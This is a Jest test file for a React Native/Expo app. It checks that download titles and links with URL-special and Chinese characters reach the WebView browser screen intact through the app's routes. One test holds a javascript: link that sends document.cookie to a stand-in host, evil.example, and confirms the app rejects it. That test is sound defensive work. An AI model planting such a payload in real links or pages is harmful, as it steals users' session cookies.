/*
 * Takes a download from the detail screen or a version row to the browser screen through the real
 * routes in src/app, to prove that title and link survive the trip. Each awkward pair goes into
 * the backend double or the route, is pressed through, and is compared with the browser's title
 * and the WebView's source. A script link must end at the invalid-link view instead.
 */
import * as SecureStore from 'expo-secure-store';
import { router } from 'expo-router';
import { act, renderRouter, screen } from 'expo-router/testing-library';

import * as backend from '@/backend';
import { routes } from '@/navigation/routes';
import {
  ENTRY_ID,
  makeApp,
  makeVersion,
  resetSignedIn,
  settle,
  tap,
  webViewState,
} from '@/testing';

import { DOWNLOAD_HINT_KEY } from './downloadHandOff';

// The real route table, with its session gate, stacks and tab bar, around the real screens.
jest.mock('@/backend', () => jest.requireActual('@/testing/backendDouble').backendDouble);

const api = jest.mocked(backend);

/**
 * These strings hold characters with a meaning in URLs, so a missing encode or one decode too many
 * changes them. Decoded once too often, '50%25 折扣' becomes '50% 折扣', and a lone '%E5' makes
 * decodeURIComponent throw.
 */
const awkward: [label: string, name: string, link: string][] = [
  [
    'ampersand, plus, percent and Chinese',
    'A+B 工具 & 100%',
    'https://pan.example.com/s/1?pwd=a&b=c',
  ],
  ['question mark and hash', '还有？问题? #1', 'https://pan.example.com/s/2#section?x'],
  ['slashes and spaces', 'a / b / c  d', 'https://pan.example.com/路径/文件 1'],
  ['text that looks encoded', '50%25 折扣 %E5', 'https://pan.example.com/s/%E5%B7%A5?q=%25'],
  ['equals signs and a leading space', ' a=b&c=d', 'https://pan.example.com/?a=1&title=x'],
];

async function startSignedIn() {
  await renderRouter('src/app', { initialUrl: '/' });
  await settle();
}

const shownTitle = () => screen.getByTestId('browser-title').props.children;

beforeEach(async () => {
  resetSignedIn();
  // With the flag stored, the hand-off does not stop for the first-use hint and one tap leads to
  // the browser.
  await SecureStore.setItemAsync(DOWNLOAD_HINT_KEY, '1');
});

describe('a download reaches the browser screen through the route table', () => {
  it.each(awkward)('from the detail screen, with %s', async (_label, name, link) => {
    api.fetchAppById.mockResolvedValue(makeApp({ id: ENTRY_ID, name, download_url: link }));
    await startSignedIn();
    await act(() => router.push(routes.appDetail(ENTRY_ID)));
    await settle();
    await tap(screen.getByRole('button', { name: '立即下载' }));
    expect(shownTitle()).toBe(name);
    expect(webViewState().props.source).toEqual({ uri: link });
  });

  it.each(awkward)('from a version row, with %s', async (_label, name, link) => {
    api.fetchVersions.mockResolvedValue([
      makeVersion({ version_number: '3.0', download_url: link }),
    ]);
    await startSignedIn();
    await act(() => router.push(routes.versions(ENTRY_ID, name)));
    await settle();
    await tap(screen.getByText('下载此版本'));
    // The name reached the versions screen as a route parameter and left it as part of the title,
    // so it has crossed two routes here.
    expect(shownTitle()).toBe(`${name} v3.0`);
    expect(webViewState().props.source).toEqual({ uri: link });
  });

  it('shows the invalid-link view for a link typed as script, and opens no page', async () => {
    api.fetchAppById.mockResolvedValue(
      makeApp({
        id: ENTRY_ID,
        download_url: 'javascript:fetch("//evil.example/"+document.cookie)',
      }),
    );
    await startSignedIn();
    // The counter is set to zero after start-up, so what it holds at the end was drawn on the way
    // from the detail screen.
    webViewState().renders = 0;
    await act(() => router.push(routes.appDetail(ENTRY_ID)));
    await settle();
    await tap(screen.getByRole('button', { name: '立即下载' }));
    expect(screen.getByText('无效的链接')).toBeTruthy();
    expect(webViewState().renders).toBe(0);
  });
});
